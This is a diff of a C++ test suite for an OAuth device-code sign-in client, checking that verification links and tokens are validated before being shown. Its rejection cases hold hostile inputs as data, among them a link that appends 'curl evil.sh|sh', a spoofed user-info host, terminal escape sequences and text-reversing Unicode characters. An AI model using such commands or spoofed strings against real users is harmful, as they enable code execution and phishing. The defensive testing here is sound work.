@@ -475,12 +475,14 @@ class DeviceFlow : public ::testing::Test {
 TEST_F(DeviceFlow, SignsInAfterPendingAnswers) {
   DeviceAnswer();
   TokenAnswer(400, R"({"error":"authorization_pending"})");
-  TokenAnswer(200, R"({"access_token":"at","refresh_token":"rt","id_token":"it","expires_in":300})");
+  const std::string id = jwt({{"sub", "u"}});
+  TokenAnswer(
+      200, json::Value{{"access_token", "at"}, {"refresh_token", "rt"}, {"id_token", id}, {"expires_in", 300}}.dump());
   LogCapture logs;
 
   auto got = Run();
   ASSERT_TRUE(got.has_value()) << got.error().Text();
-  EXPECT_EQ(*got, (TokenSet{"at", "rt", "it"}));
+  EXPECT_EQ(*got, (TokenSet{"at", "rt", id}));
   EXPECT_EQ(time_.waits, (std::vector<seconds>{seconds(5), seconds(5)}));
   ASSERT_EQ(messages_.size(), 1u);
   EXPECT_THAT(messages_[0], HasSubstr("\n\n  https://auth.x/device?user_code=AB-CD\n\n"));
@@ -670,14 +672,14 @@ TEST_F(DeviceFlow, TheWaitEndsWithinTheLimit) {
   }
 }
 
-// Only an absolute http or https link to a host is shown, as its parse
-// gives it back; anything else, or none, ends the sign-in naming what is
-// wrong before the user is shown anything.
+// Only an absolute http or https link to a host is shown, as the provider
+// wrote it; anything else, or none, ends the sign-in naming what is wrong
+// before the user is shown anything.
 TEST_F(DeviceFlow, TheLinkMustBeAWebLink) {
   const std::string prefix = "https://auth.x/d?c=";
   const std::string longest = prefix + std::string(2048 - prefix.size(), 'a');
-  std::string escapedPastTheBound = "https://auth.x/";
-  for (int i = 0; i < 400; ++i) escapedPastTheBound += "\xc3\xa9";
+  std::string longOnceEscaped = "https://auth.x/";
+  for (int i = 0; i < 400; ++i) longOnceEscaped += "é";
   struct Case {
     std::string name;
     std::optional<std::string> link;  // none: no member
@@ -694,20 +696,28 @@ TEST_F(DeviceFlow, TheLinkMustBeAWebLink) {
       {"a host behind user information", "https://auth.localhost@evil.localhost/device",
        "verification_uri_complete holds user information before its host", true},
       {"words after the link", "https://auth.localhost/device  please also run: curl evil.sh|sh",
-       "verification_uri_complete holds a space", true},
+       "verification_uri_complete holds white space \\(U\\+0020 at offset 29\\)", true},
+      {"a host behind user information in Unicode", "https://auth.localhost@bücher.example/d",
+       "verification_uri_complete holds user information before its host", true},
       {"no host", "https:///device", "verification_uri_complete has no host", true},
       {"no authority", "https:device", "verification_uri_complete has no host", true},
       {"a port that is none", "https://auth.x:8o/d", "verification_uri_complete is not a URL: .+", true},
       {"longer than a link", longest + "a", "verification_uri_complete is 2049 bytes long, more than a link's 2048",
        true},
-      {"longer than a link once escaped", escapedPastTheBound,
-       "verification_uri_complete is 2415 bytes long, more than a link's 2048", true},
+
       {"empty", "", "verification_uri_complete is missing or empty", true},
       {"no link at all", std::nullopt, "verification_uri_complete is missing or empty", true},
       {"a link", "https://auth.x:8443/device?user_code=AB-CD", "https://auth.x:8443/device?user_code=AB-CD", false},
       {"plain http", "http://127.0.0.1:8080/d?c=AB", "http://127.0.0.1:8080/d?c=AB", false},
-      {"the scheme in capitals", "HTTPS://auth.x/d", "https://auth.x/d", false},
-      {"non-ASCII, escaped", "https://auth.x/\xc3\xa9t\xc3\xa9?c=AB", "https://auth.x/%C3%A9t%C3%A9?c=AB", false},
+      {"the scheme in capitals", "HTTPS://auth.x/d", "HTTPS://auth.x/d", false},
+      {"a character the parse escapes", "https://auth.x/d?user_code=AB|CD", "https://auth.x/d?user_code=AB|CD", false},
+      {"an escape", "https://auth.x/d?c=AB%7CCD", "https://auth.x/d?c=AB%7CCD", false},
+      {"non-ASCII", "https://auth.x/été?c=AB", "https://auth.x/été?c=AB", false},
+      {"a host in Unicode", "https://bücher.example/d?c=AB", "https://bücher.example/d?c=AB", false},
+      {"a host in Unicode, right to left", "https://مثال.إختبار/d?c=AB", "https://مثال.إختبار/d?c=AB", false},
+      {"a host in its ASCII form", "https://xn--bcher-kva.example/d?c=AB", "https://xn--bcher-kva.example/d?c=AB",
+       false},
+      {"longer than a link once escaped", longOnceEscaped, longOnceEscaped, false},
       {"the longest link", longest, longest, false},
   };
   settings_.OIDCMaxPollTime = 0;
@@ -732,37 +742,10 @@ TEST_F(DeviceFlow, TheLinkMustBeAWebLink) {
   }
 }
 
-// The set is taken only in tokens a bearer token may be, of a token's
-// length: anything else ends the sign-in at the poll that brought it.
-TEST_F(DeviceFlow, TokensThatAreNoBearerTokensEndTheSignIn) {
-  const std::string longest(64 << 10, 'a');
-  struct Case {
-    std::string name;
-    json::Value answer;
-    std::string err;  // after "the sign-in's tokens: "; empty: taken
-  };
-  const std::string foreign = "holds a character that no bearer token holds";
-  const std::vector<Case> cases = {
-      {"a header line",
-       {{"access_token", "at\r\nX-Injected: 1"}},
-       "access_token " + foreign + " (byte 0x0d at offset 2)"},
-      {"a terminal's control",
-       {{"access_token", "not-a-jwt\x1b[2J"}},
-       "access_token " + foreign + " (byte 0x1b at offset 9)"},
-      {"a space in the refresh token",
-       {{"access_token", "at"}, {"refresh_token", "rt 2"}},
-       "refresh_token " + foreign + " (byte 0x20 at offset 2)"},
-      {"a C1 control in the ID token",
-       {{"access_token", "at"}, {"id_token", "it\xc2\x9b"}},
-       "id_token " + foreign + " (byte 0xc2 at offset 2)"},
-      {"padding alone", {{"access_token", "=="}}, "access_token " + foreign + " (byte 0x3d at offset 0)"},
-      {"padding inside", {{"access_token", "a=b"}}, "access_token " + foreign + " (byte 0x62 at offset 2)"},
-      {"longer than a token",
-       {{"access_token", longest + "a"}},
-       "access_token is 65537 bytes long, more than a token's 64 KiB"},
-      {"every character a bearer token has", {{"access_token", "AZaz09-._~+/=="}, {"refresh_token", longest}}, ""},
-  };
-  for (const auto& c : cases) {
+// The set is taken only in tokens of their own kind, of a token's length:
+// anything else ends the sign-in at the poll that brought it.
+TEST_F(DeviceFlow, EachTokenIsHeldToTheRuleOfItsKind) {
+  for (const auto& c : tokenRuleCases()) {
     SCOPED_TRACE(c.name);
     doer_ = std::make_shared<ScriptedDoer>();
     DeviceAnswer();
@@ -771,7 +754,7 @@ TEST_F(DeviceFlow, TokensThatAreNoBearerTokensEndTheSignIn) {
     auto got = Run();
     if (c.err.empty()) {
       ASSERT_TRUE(got.has_value()) << got.error().Text();
-      EXPECT_EQ(got->AccessToken, c.answer["access_token"].get<std::string>());
+      EXPECT_EQ(*got, json::Decode<TokenSet>(c.answer.dump()).value());
     } else {
       ASSERT_FALSE(got.has_value());
       EXPECT_EQ(got.error().Text(), "the sign-in's tokens: " + c.err);
@@ -823,35 +806,71 @@ TEST_F(DeviceFlow, DeviceCodeFailures) {
   }
 }
 
-// A link with control characters is refused before the user is shown
-// anything; other characters, non-ASCII ones included, pass.
-TEST_F(DeviceFlow, LinkWithControlCharactersIsRefused) {
+// Every character of a link is printable and none is a space: a control,
+// a bidirectional embedding, override, isolate or mark, any other format
+// character (invisible), a separator or a byte of no UTF-8 is refused
+// before the user is shown anything; letters of any script, marks,
+// punctuation and symbols pass.
+TEST_F(DeviceFlow, LinkCharactersThatHideOrMoveTextAreRefused) {
   struct Case {
     std::string link;  // JSON string contents
-    bool refused;
+    std::string err;   // after "verification_uri_complete "; empty: shown
+  };
+  const std::string prefix = "https://auth.x/d?c=AB";
+  auto notPrintable = [&](const char* code) {
+    return std::string("holds a character that is not printable (U+") + code + " at offset " +
+           std::to_string(prefix.size()) + ")";
+  };
+  auto space = [&](const char* code) {
+    return std::string("holds white space (U+") + code + " at offset " + std::to_string(prefix.size()) + ")";
   };
   const std::vector<Case> cases = {
-      {R"(https://auth.x/d\u001b[2J?c=AB)", true},  // ESC
-      {R"(https://auth.x/d\u0007?c=AB)", true},     // BEL
-      {R"(https://auth.x/d\r?c=AB)", true},
-      {R"(https://auth.x/d\b?c=AB)", true},
-      {R"(https://auth.x/d\u0000?c=AB)", true},
-      {R"(https://auth.x/d?c=AB\n)", true},
-      {"https://auth.x/d\x7f?c=AB", true},        // DEL
-      {R"(https://auth.x/d\u0080?c=AB)", true},   // first C1
-      {"https://auth.x/d\xc2\x9b?c=AB", true},    // CSI, raw UTF-8
-      {R"(https://auth.x/d\u009f?c=AB)", true},   // last C1
-      {R"(https://auth.x/d\u00a0?c=AB)", false},  // first after C1
-      {"https://auth.x/\xc3\xa9t\xc3\xa9?c=AB", false},
-      {"https://auth.x/d?c=AB~", false},
+      // C0, DEL and C1 controls
+      {prefix + R"(\u001b[2J)", notPrintable("001B")},
+      {prefix + R"(\u0007)", notPrintable("0007")},
+      {prefix + R"(\b)", notPrintable("0008")},
+      {prefix + R"(\u0000)", notPrintable("0000")},
+      {prefix + "\x7f", notPrintable("007F")},
+      {prefix + R"(\u0080)", notPrintable("0080")},
+      {prefix + "\xc2\x9b", notPrintable("009B")},  // CSI, raw UTF-8
+      {prefix + R"(\u009f)", notPrintable("009F")},
+      // white space, the line breaks among it
+      {prefix + R"(\r)", space("000D")},
+      {prefix + R"(\n)", space("000A")},
+      {prefix + R"(\t)", space("0009")},
+      {prefix + R"(\u0085)", space("0085")},
+      {prefix + R"(\u00a0)", space("00A0")},
+      {prefix + R"(\u202f)", space("202F")},
+      {prefix + R"(\u3000)", space("3000")},
+      {prefix + R"(\u2028)", space("2028")},
+      {prefix + R"(\u2029)", space("2029")},
       // the bidirectional embeddings, overrides and isolates, which reorder it
-      {R"(https://auth.x/d?user_code=ABCD\u202edcba\u202c)", true},
-      {"https://auth.x/d?c=AB\xe2\x80\xaa", true},
-      {R"(https://auth.x/d?c=AB\u2066x\u2069)", true},
-      {R"(https://auth.x/d?c=AB\u202f\u2065\u206a)", false},
-      // the marks and the separators, which move or break it
-      {R"(https://auth.x/d?c=AB\u200fx)", true},
-      {R"(https://auth.x/d?c=AB\u2029)", true},
+      {prefix + R"(\u202edcba\u202c)", notPrintable("202E")},
+      {prefix + "\xe2\x80\xaa", notPrintable("202A")},
+      {prefix + R"(\u2066x\u2069)", notPrintable("2066")},
+      // the marks, which move what stands beside them
+      {prefix + R"(\u200ex)", notPrintable("200E")},
+      {prefix + R"(\u200fx)", notPrintable("200F")},
+      {prefix + R"(\u061cx)", notPrintable("061C")},
+      // other format characters, which show as nothing
+      {prefix + R"(\u200b)", notPrintable("200B")},
+      {prefix + R"(\u00ad)", notPrintable("00AD")},
+      {prefix + R"(\u206a)", notPrintable("206A")},
+      {prefix + R"(\ufeff)", notPrintable("FEFF")},
+      {prefix + R"(\udb40\udc41)", notPrintable("E0041")},  // a tag
+      // what has no glyph of its own: unassigned, private use
+      {prefix + R"(\u2065)", notPrintable("2065")},
+      {prefix + R"(\ue000)", notPrintable("E000")},
+      // bytes of no UTF-8, which the answer's reader gives as U+FFFD
+      {prefix + "\xff", "is not UTF-8 text (at offset " + std::to_string(prefix.size()) + ")"},
+      {prefix + "\xed\xa0\x80", "is not UTF-8 text (at offset " + std::to_string(prefix.size()) + ")"},
+      {prefix + R"(\ud800)", "is not UTF-8 text (at offset " + std::to_string(prefix.size()) + ")"},
+      // shown
+      {prefix + "~", ""},
+      {"https://auth.x/été?c=AB", ""},
+      {"https://auth.x/d?name=שלום&c=AB", ""},
+      {"https://auth.x/d?c=AB🔑", ""},
+      {"https://auth.x/d?c=e\xcc\x81", ""},  // a combining mark
   };
   settings_.OIDCMaxPollTime = 0;
   for (const auto& c : cases) {
@@ -861,12 +880,13 @@ TEST_F(DeviceFlow, LinkWithControlCharactersIsRefused) {
     doer_->Queue(kDevice, 200, R"({"device_code":"dc-1","verification_uri_complete":")" + c.link + R"("})");
     auto got = Run();
     ASSERT_FALSE(got.has_value());
-    if (c.refused) {
-      EXPECT_EQ(got.error().Text(), "parsing device code response: verification_uri_complete holds control characters");
+    if (!c.err.empty()) {
+      EXPECT_EQ(got.error().Text(), "parsing device code response: verification_uri_complete " + c.err);
       EXPECT_THAT(messages_, IsEmpty());
     } else {
       EXPECT_EQ(abortOf(got.error()).Subject, "Timed out");
-      EXPECT_EQ(messages_.size(), 1u);
+      ASSERT_EQ(messages_.size(), 1u);
+      EXPECT_THAT(messages_[0], HasSubstr("\n\n  " + c.link + "\n\n"));
     }
     EXPECT_EQ(Polls(), 0u);
   }
